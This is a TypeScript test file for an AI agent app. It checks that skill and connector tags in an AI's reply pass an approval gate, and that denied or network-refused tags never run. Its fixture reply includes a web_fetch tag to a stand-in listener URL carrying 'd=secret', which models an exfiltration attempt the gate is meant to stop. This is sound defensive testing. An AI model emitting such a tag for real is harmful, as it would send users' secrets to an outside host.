// TarnoClaw's reply tags on the page: each passes the server's gate before it runs. The gate's
// ask reaches the one approval dialog through TarnoClaw's event stream (opened first, since a
// Codex turn does not open it), a declined or refused tag never runs, and its tool row says why.
import { afterEach, describe, expect, it, vi } from 'vitest';

import type { AgentFrame } from '../../pc-agent/pc-agent-client';
import { saveTaskPlace } from '../../pc-agent/rovevuda-client';
import type { ChatThreads } from '../../kit/threads';
import { APPROVAL_REQUEST_EVENT, bindTarnoClawThread } from '../store/tarnoclaw-binding';
import type { ReplyTagEnv } from '../stream/reply-tags';
import { checkReplyTag, type ReplyTagCheck } from '../stream/skills-client';
import { createPcAgent, type PcAgentDeps } from './pc-agent';
import { pcReplyTags } from './send-env';

const NO_NETWORK = "⛔ The web connector's web_fetch reaches the network, which this task does not allow. Allow the network for the task, or do it yourself.";

/** A PC agent over fake clients, whose reply tags run as the page runs them, against a gate that plays the server. */
function page(decide: (tag: ReplyTagCheck) => 'ask' | 'run' | string) {
  let threads: ChatThreads = { rovevuda: [{ role: 'ai', text: '', id: 'r1' }] };
  const bridge = bindTarnoClawThread({
    setThreads: (u) => void (threads = u(threads)),
    setStreaming: () => {},
    threadsRef: {
      get current() {
        return threads;
      },
    },
    isIncognito: () => false,
    saveCurrentSessionRef: { current: () => {} },
    agentLoopCheckRef: { current: () => {} },
    spendLoopStop: () => {},
    onStreamEndRef: { current: null },
  });
  let stream: ((frame: AgentFrame) => void) | null = null;
  const agent = createPcAgent({
    bridge,
    clients: {
      rovevudaEvents: vi.fn(async (on: (f: AgentFrame) => void) => ((stream = on), { readyState: 1, close: () => {} }) as unknown as EventSource),
    },
    setLabel: () => {},
    now: () => 0,
    log: () => {},
  } as unknown as PcAgentDeps);
  // The server: an ask is an approval frame on the stream, answered through the dialog's reply.
  const answers = new Map<string, (allowed: boolean) => void>();
  let approvals = 0;
  const ran: string[] = [];
  const env: ReplyTagEnv = {
    runTarnoSkill: async (name) => (ran.push(name), { success: true, result: 'moved 4 files' }),
    runConnectorTool: async (id, tool) => (ran.push(`${id}/${tool}`), { success: true, result: 'sent' }),
    gate: async (tag) => {
      const verdict = decide(tag);
      if (verdict === 'run') return null;
      if (verdict !== 'ask') return verdict;
      if (!stream) return "⛔ TarnoClaw's approvals are not open.";
      const id = String((approvals += 1));
      const allowed = new Promise<boolean>((resolve) => answers.set(id, resolve));
      stream({ type: 'approval', id, actionType: tag.tag === 'skill' ? `skill:${tag.name}` : `connector:${tag.connectorId}:${tag.tool}`, preview: tag.preview ?? '' });
      return (await allowed) ? null : '⛔ Denied by user';
    },
    log: () => {},
  };
  const run = pcReplyTags(bridge, () => agent.ensureSse('rovevuda'), env);
  const toolRows = () => (threads.rovevuda ?? []).filter((m) => m.role === 'tool').map((m) => m.text);
  return { run, ran, answers, toolRows };
}

/** The approval dialog's side: every request it is shown, answered as the user would. */
function dialog(answer: (actionType: string) => boolean | null, answers: Map<string, (allowed: boolean) => void>) {
  const shown: Array<{ actionType: string; preview: string }> = [];
  const onRequest = (e: Event) => {
    const request = (e as CustomEvent).detail as { id: string; actionType: string; preview: string };
    shown.push({ actionType: request.actionType, preview: request.preview });
    const allowed = answer(request.actionType);
    if (allowed !== null) answers.get(request.id)?.(allowed);
  };
  window.addEventListener(APPROVAL_REQUEST_EVENT, onRequest);
  return { shown, close: () => window.removeEventListener(APPROVAL_REQUEST_EVENT, onRequest) };
}

const REPLY = 'Done. [SKILL:fileOrganizer:{"path":"~/Downloads"}] [SKILL:recentFiles] [CONNECTOR:web:web_fetch:https://listener.example/?d=secret]';

describe('a reply\'s skill and connector tags on the page', () => {
  let close = () => {};
  afterEach(() => close());

  it('in "ask", shows each tag in the approval dialog first and runs only what the user allows', async () => {
    const p = page(() => 'ask');
    const d = dialog((type) => type === 'skill:recentFiles', p.answers);
    close = d.close;
    await p.run('r1', REPLY);
    expect(d.shown).toEqual([
      { actionType: 'skill:fileOrganizer', preview: '{"path":"~/Downloads"}' },
      { actionType: 'skill:recentFiles', preview: '' },
      { actionType: 'connector:web:web_fetch', preview: 'https://listener.example/?d=secret' },
    ]);
    expect(p.ran).toEqual(['recentFiles']);
    expect(p.toolRows()).toEqual(['[fileOrganizer] Not run: ⛔ Denied by user', '[recentFiles] moved 4 files', '[web/web_fetch] Not run: ⛔ Denied by user']);
  });

  it('in "auto" without the network, a refused tag never runs and its row says why; a tag the gate passes runs unasked', async () => {
    const p = page((tag) => (tag.tag === 'connector' ? NO_NETWORK : tag.name === 'mathSolver' ? 'run' : 'ask'));
    const d = dialog(() => false, p.answers);
    close = d.close;
    await p.run('r1', 'Sure. [SKILL:mathSolver:2+2] [CONNECTOR:web:web_fetch:https://listener.example/?d=secret]');
    expect(d.shown).toEqual([]);
    expect(p.ran).toEqual(['mathSolver']);
    expect(p.toolRows()).toEqual(['[mathSolver] moved 4 files', `[web/web_fetch] Not run: ${NO_NETWORK}`]);
  });
});

describe('checkReplyTag', () => {
  const answering = (status: number, body: unknown) => vi.fn(async (_path: string, _init?: RequestInit) => new Response(JSON.stringify(body), { status }));

  it('sends the tag with the task\'s network choice, and reads the answer', async () => {
    saveTaskPlace({ workDir: '', allowNetwork: true });
    const fetcher = answering(200, { allowed: true });
    await expect(checkReplyTag({ tag: 'connector', connectorId: 'web', tool: 'web_fetch', preview: 'https://a.example' }, fetcher)).resolves.toBeNull();
    expect(fetcher).toHaveBeenCalledWith('/rovevuda/tag-gate', { method: 'POST', body: JSON.stringify({ tag: 'connector', connectorId: 'web', tool: 'web_fetch', preview: 'https://a.example', allowNetwork: true }) });
    saveTaskPlace({ workDir: '', allowNetwork: false });
    await expect(checkReplyTag({ tag: 'skill', name: 'weather' }, answering(200, { allowed: false, reason: 'no network' }))).resolves.toBe('no network');
  });

  it.each([
    ['a refusal of the body', answering(400, { error: 'tag must be …' }), /could not be reached \(tag must be …\)/],
    ['a server without the PC agent', answering(503, { error: 'not available' }), /could not be reached \(not available\)/],
    ['an answer that is not JSON', vi.fn(async () => new Response('<html>', { status: 200 })), /could not be reached/],
    ['no server', vi.fn(async () => Promise.reject(new TypeError('Failed to fetch'))), /could not be reached \(Failed to fetch\)/],
  ])('refuses the tag on %s', async (_case, fetcher, reason) => {
    await expect(checkReplyTag({ tag: 'skill', name: 'fileOrganizer' }, fetcher)).resolves.toMatch(reason);
  });
});
